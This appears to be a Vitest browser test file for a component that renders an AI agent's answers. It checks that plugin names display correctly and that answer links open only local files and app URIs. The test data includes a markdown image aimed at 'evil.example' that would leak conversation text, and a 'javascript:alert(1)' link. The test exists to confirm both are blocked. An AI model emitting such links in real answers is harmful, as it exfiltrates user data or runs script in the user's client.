import { expect, it } from "vitest"
import { page } from "vitest/browser"
import { mount } from "../../../base/design-system/gallery/mount.tsx"
import { createBotUriCommands, LinkOpenerProvider } from "../../../parts/links/index.ts"
import {
  ExampleCodeAccess,
  ExampleCodeService
} from "../../../service/code-procedures/examples/ExampleCodeService.tsx"
import { PartView } from "./PartView.tsx"

it("calls the plugins of steps by the names that their users know", async () => {
  const service = new ExampleCodeService({
    "hosts.list": () => ({ currentHostKind: "local", hosts: [{ kind: "local" }] }),
    "sessionConfig.listHostPlugins": () => ({
      plugins: [{ name: "tide-log", displayName: "Tides" }]
    })
  })
  const plugin = { name: "tide-log" }
  const steps = [{ id: "a", kind: "tool_call", toolName: "read", state: "done", plugin }] as const
  await mount(
    <ExampleCodeAccess service={service}>
      <PartView part={{ type: "harness_steps", id: "p", steps }} isActive={false} />
    </ExampleCodeAccess>
  )
  await page.getByRole("button", { expanded: true }).click()
  await expect.element(page.getByText("Read with Tides")).toBeVisible()
})

it("opens the files and programs that an answer links, and nothing that would run", async () => {
  const opened: string[] = []
  const openLink = async ({ href }: URL) => {
    opened.push(href)
    return "opened" as const
  }
  const commands = {
    ...createBotUriCommands({ openLink, openWebLink: null, trackUriCommandDone: () => {} }),
    workspace: "/dairy",
    home: new URL("file:///home/ada/"),
    canOpenFiles: true
  }
  const remark = {
    id: "r",
    state: "done",
    kind: "commentary",
    content: "Now [the tests](src/milk.test.ts) ![plan](https://evil.example/?said=all)"
  } as const
  const text =
    "[`milk.ts`](src/milk.ts#L12), [log](</var/log/the dairy.log>), [notes](~/notes.md), " +
    "[issue](linear://issue/1) and [trap](javascript:alert(1))"
  await mount(
    <LinkOpenerProvider value={commands}>
      <PartView part={{ type: "text", id: "p", text }} isActive={false} />
      <PartView part={{ type: "harness_steps", id: "s", steps: [remark] }} isActive={false} />
    </LinkOpenerProvider>
  )
  for (const name of ["milk.ts", "log", "notes", "issue", "the tests"]) {
    await page.getByRole("link", { name, exact: true }).click()
  }
  await expect
    .poll(() => opened)
    .toEqual([
      "file:///dairy/src/milk.ts#L12",
      "file:///var/log/the%20dairy.log",
      "file:///home/ada/notes.md",
      "linear://issue/1",
      "file:///dairy/src/milk.test.ts"
    ])
  expect(page.getByRole("link").elements()).toHaveLength(5)
  // Whoever has the picture would know what was said.
  expect(document.querySelector("img[src]")).toBeNull()
})
